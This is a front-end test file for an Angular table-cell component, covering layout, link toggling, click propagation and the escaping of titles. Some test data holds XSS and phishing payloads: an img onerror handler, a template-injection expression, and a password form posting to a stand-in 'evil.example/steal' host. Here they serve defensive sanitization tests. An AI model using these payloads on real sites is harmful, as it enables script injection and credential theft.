/*
 * Mounts the table cell inside a clickable host row and checks what it draws from the value a
 * column's cell function returns: box classes, links, chips, buttons, plain and rich titles. Each
 * test goes through draw, which sets up providers and translations, fills the host, waits for the
 * first render and hands back the elements to query. The host counts the clicks that bubble up to
 * the row, so a test can tell a click the cell kept to itself from one it let through.
 */
import { provideHttpClient } from '@angular/common/http';
import { ChangeDetectionStrategy, Component, signal } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { TranslateService, provideTranslateService } from '@ngx-translate/core';
import { LayoutService } from '@core/services/layout/layout.service';
import { CellConfig, CellRow, NewCellColumn, richText } from './cell-config';
import { TamrokTableCellComponent } from './tamrok-table-cell.component';

@Component({
  imports: [TamrokTableCellComponent],
  changeDetection: ChangeDetectionStrategy.OnPush,
  template: `
    <!-- eslint-disable-next-line @angular-eslint/template/click-events-have-key-events, @angular-eslint/template/interactive-supports-focus -->
    <div class="row" (click)="rowClicks.set(rowClicks() + 1)">
      <app-tamrok-table-cell [columnInfo]="column" [value]="row" />
    </div>
  `,
})
class HostComponent {
  /**
   * Plain fields, not signals: they have to be assigned before the first render, since a later
   * assignment alone would not mark this OnPush host for checking.
   */
  column: NewCellColumn = {};
  row: CellRow = { id: 1, state: 'ACT' };
  /**
   * Being a signal read in the template's click handler and by the tests, it survives OnPush.
   */
  readonly rowClicks = signal(0);
}

/**
 * Builds the whole test bed for one cell, so a test calls it once, before anything else touches
 * TestBed.
 */
async function draw(cell: NewCellColumn['cell'], row: CellRow = { id: 1, state: 'ACT' }) {
  TestBed.configureTestingModule({
    providers: [
      provideHttpClient(),
      provideTranslateService({ lang: 'es' }),
      { provide: LayoutService, useValue: { isNew: () => false } },
    ],
  });
  // Loaded before the component exists, so the first render already finds its texts. Only the ACT
  // state has an entry.
  TestBed.inject(TranslateService).setTranslation('es', {
    global: { common: { download: 'Descargar' } },
    state: { ACT: 'Activo' },
  });
  const fixture = TestBed.createComponent(HostComponent);
  // Both fields are filled before the first wait because the cell reads its inputs once, in
  // ngOnInit.
  fixture.componentInstance.column = { cell };
  fixture.componentInstance.row = row;
  await fixture.whenStable();
  const element = fixture.nativeElement as HTMLElement;
  const box = element.querySelector('.cell-box') as HTMLElement;
  // The click count is handed out as a function so that it is read when asserted, not frozen at
  // zero here.
  return { fixture, element, box, rowClicks: () => fixture.componentInstance.rowClicks() };
}

function texts(element: HTMLElement, selector: string): string[] {
  return [...element.querySelectorAll(selector)].map((node) => node.textContent?.trim() ?? '');
}

describe('TamrokTableCellComponent', () => {
  it('puts the alignment class and the avatar width on the box', async () => {
    const { box } = await draw(() => ({ type: 'empty', order: 'left', size: 32 }));
    expect(box.classList).toContain('content-left');
    expect(box.style.getPropertyValue('--avatar-w')).toBe('32px');
    expect(box.children.length).toBe(0);
  });

  it('draws an empty box when the cell function returns nothing', async () => {
    const { box } = await draw(() => undefined);
    expect(box).not.toBeNull();
    expect(box.children.length).toBe(0);
    // The exact match proves that no alignment class is added when there is no config.
    expect(box.className).toBe('cell-box');
  });

  it('toggles a long list of links without reaching the row', async () => {
    const links = ['A', 'B', 'C', 'D'].map((label) => ({ label }));
    const { fixture, element, rowClicks } = await draw(() => ({
      type: 'for-links',
      links: () => links,
    }));
    // Looked up again on each use, so the assertions do not depend on the button element surviving
    // a re-render.
    const toggle = () => element.querySelector('.cell-link-toggle') as HTMLButtonElement;
    expect(texts(element, '.cell-link-text')).toEqual(['A', 'B']);
    expect(toggle().textContent?.trim()).toBe('...');

    toggle().click();
    await fixture.whenStable();
    expect(texts(element, '.cell-link-text')).toEqual(['A', 'B', 'C', 'D']);
    expect(toggle().textContent?.trim()).toBe('x');

    toggle().click();
    await fixture.whenStable();
    expect(texts(element, '.cell-link-text')).toEqual(['A', 'B']);
    // Two toggle clicks and still zero on the row, because toggleRest stops the event.
    expect(rowClicks()).toBe(0);
  });

  it('calls a link action with the click event; a plain link lets the click reach the row', async () => {
    const action = vi.fn();
    const { element, rowClicks } = await draw(() => ({
      type: 'for-links',
      links: () => [{ label: 'Team A', action }, { label: 'Team B' }],
    }));
    (element.querySelector('.cell-link') as HTMLElement).click();
    expect(action).toHaveBeenCalledTimes(1);
    expect(action.mock.calls[0][0]).toBeInstanceOf(MouseEvent);
    (element.querySelector('.cell-link-text') as HTMLElement).click();
    // Two clicks were made and both are counted, so running a link's action does not by itself
    // stop the event.
    expect(rowClicks()).toBe(2);
  });

  it.each<[string, CellConfig['type'], string]>([
    ['chip', 'chip', 'app-tamrok-state-tag .state-tag'],
    ['button', 'button', 'app-tamrok-button button'],
  ])('a click on a %s never reaches the row', async (_name, type, selector) => {
    const action = vi.fn();
    // One config carries both a chip and a button; the type alone decides which is drawn, so the
    // same object serves both cases.
    const { element, rowClicks } = await draw(() => ({
      type,
      chip: { label: (r) => 'state.' + r.state, color: () => 'success' },
      button: { action, label: () => 'global.common.download' },
    }));
    (element.querySelector(selector) as HTMLElement).click();
    expect(rowClicks()).toBe(0);
    // The chip case also has a button action in its config, and it must stay uncalled.
    expect(action).toHaveBeenCalledTimes(type === 'button' ? 1 : 0);
  });

  it.each([
    [
      'a phishing link and form',
      '<a href="https://evil.example/login">Entra</a><form action="https://evil.example/steal"><input type=password></form>',
    ],
    ['a picture with a handler', '<img src=x onerror="alert(1)">Ana'],
    ['a template expression', '{{constructor.constructor("alert(1)")()}}'],
  ])('draws a plain featured title holding %s as text', async (_name, name) => {
    const { element } = await draw(
      (row) => ({
        type: 'content',
        showFeatured: true,
        featuredTitle: row.name,
        showSubtitle: true,
        subtitle: 'state.ACT',
      }),
      { id: 1, name },
    );
    const featured = element.querySelector('.featured') as HTMLElement;
    expect(featured.textContent?.trim()).toBe(name);
    // No child element at all means the name was written as text, while the subtitle key beside it
    // is still translated.
    expect(featured.querySelector('*')).toBeNull();
    expect(element.querySelector('.second-line')?.textContent?.trim()).toBe('Activo');
    expect(element.querySelector('.title')).toBeNull();
  });

  it('draws rich text as cleaned markup', async () => {
    const { element } = await draw(() => ({
      type: 'content',
      showTitle: true,
      mainTitle: richText('<b>Ana</b><img src=x onerror="alert(1)">'),
    }));
    const title = element.querySelector('.title') as HTMLElement;
    // The bold tag survives while the handler attribute is dropped, so rich text is filtered, not
    // escaped.
    expect(title.querySelector('b')?.textContent).toBe('Ana');
    expect(title.innerHTML).not.toContain('onerror');
  });

  it('keeps what it drew when the row changes afterwards', async () => {
    const row = { id: 1, state: 'ACT' };
    // The label reads the row lazily: run again after the change below it would ask for state.BAJ
    // instead of state.ACT.
    const cell = vi.fn((r: typeof row) => ({
      type: 'chip',
      chip: { label: () => 'state.' + r.state, color: () => 'success' },
    }));
    const { fixture, element } = await draw(cell, row);
    // The same object is mutated, so the value input keeps its reference and signals no change.
    row.state = 'BAJ';
    fixture.componentInstance.rowClicks.set(5);
    await fixture.whenStable();
    expect(cell).toHaveBeenCalledTimes(1);
    expect(element.querySelector('.state-tag')?.textContent).toBe('Activo');
  });
});
